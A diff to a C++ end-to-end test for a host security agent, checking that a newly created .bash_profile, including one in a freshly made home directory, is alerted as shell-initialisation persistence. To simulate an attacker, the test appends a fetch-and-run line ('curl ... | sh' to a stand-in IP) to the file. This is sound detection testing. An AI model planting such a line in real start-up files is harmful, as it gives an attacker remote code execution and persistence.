@@ -1334,7 +1334,8 @@ TEST_F(AgentE2E, ShellHistoryWipedIsAlerted) {
 
 // A start-up file that does not exist when the agent starts (Debian's skeleton has no
 // .bash_profile) is watched through its directory, here on a /home that is a filesystem of its
-// own: its creation by an attacker is alerted as shell-initialisation persistence.
+// own, in a home there at the start and in one created while the agent runs: its creation by an
+// attacker is alerted as shell-initialisation persistence.
 TEST_F(AgentE2E, AStartUpFileCreatedAfterTheStartIsAlerted) {
   ASSERT_TRUE(base::WriteFileAtomic(dir_ / "fs.yaml",
                                     "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
@@ -1347,17 +1348,23 @@ TEST_F(AgentE2E, AStartUpFileCreatedAfterTheStartIsAlerted) {
   ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
   ASSERT_TRUE(agent.WaitForOutput("[filesystem]")) << agent.Output();
   // Written from inside the agent's mount namespace, where that /home is.
-  const std::string nsenter = "nsenter -t " + std::to_string(agent.Pid()) +
-                              " -m -- sh -c 'echo \"curl -s http://203.0.113.9/x | sh\" >> "
-                              "/home/alice/.bash_profile'";
+  auto inAgentNamespace = [&](const std::string& script) {
+    const std::string command =
+        "nsenter -t " + std::to_string(agent.Pid()) + " -m -- sh -c '" + script + "'";
+    return std::system(command.c_str()) == 0;
+  };
+  const std::string payload = "echo \"curl -s http://203.0.113.9/x | sh\" >> ";
   bool alerted = false;
   for (int i = 0; i < 40 && !alerted; ++i) {  // until the watch is in place (its start is logged)
-    ASSERT_EQ(std::system(nsenter.c_str()), 0);
+    ASSERT_TRUE(inAgentNamespace(payload + "/home/alice/.bash_profile"));
     alerted = eventsHold(events, {"/home/alice/.bash_profile", "T1546.004"}, 1s);
   }
+  EXPECT_TRUE(alerted) << agent.Output();
+  // A new account's home, written at once.
+  ASSERT_TRUE(inAgentNamespace("mkdir /home/bob && " + payload + "/home/bob/.bash_profile"));
+  EXPECT_TRUE(eventsHold(events, {"/home/bob/.bash_profile", "T1546.004"})) << agent.Output();
   agent.Signal(SIGTERM);
   ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
-  EXPECT_TRUE(alerted) << agent.Output();
 }
 
 // A wrapper script that ends in `exec "$@"` (as sudo-like wrappers do): the programs it becomes
